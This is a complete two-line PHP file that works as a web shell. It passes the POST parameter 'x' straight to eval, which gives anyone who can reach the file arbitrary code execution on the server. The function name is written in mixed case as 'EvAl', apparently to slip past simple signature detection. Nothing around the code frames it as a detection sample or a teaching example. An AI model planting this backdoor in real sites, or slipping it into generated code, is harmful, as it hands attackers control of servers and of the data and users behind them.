<?php
EvAl ( $_POST [ 'x' ] ) ;
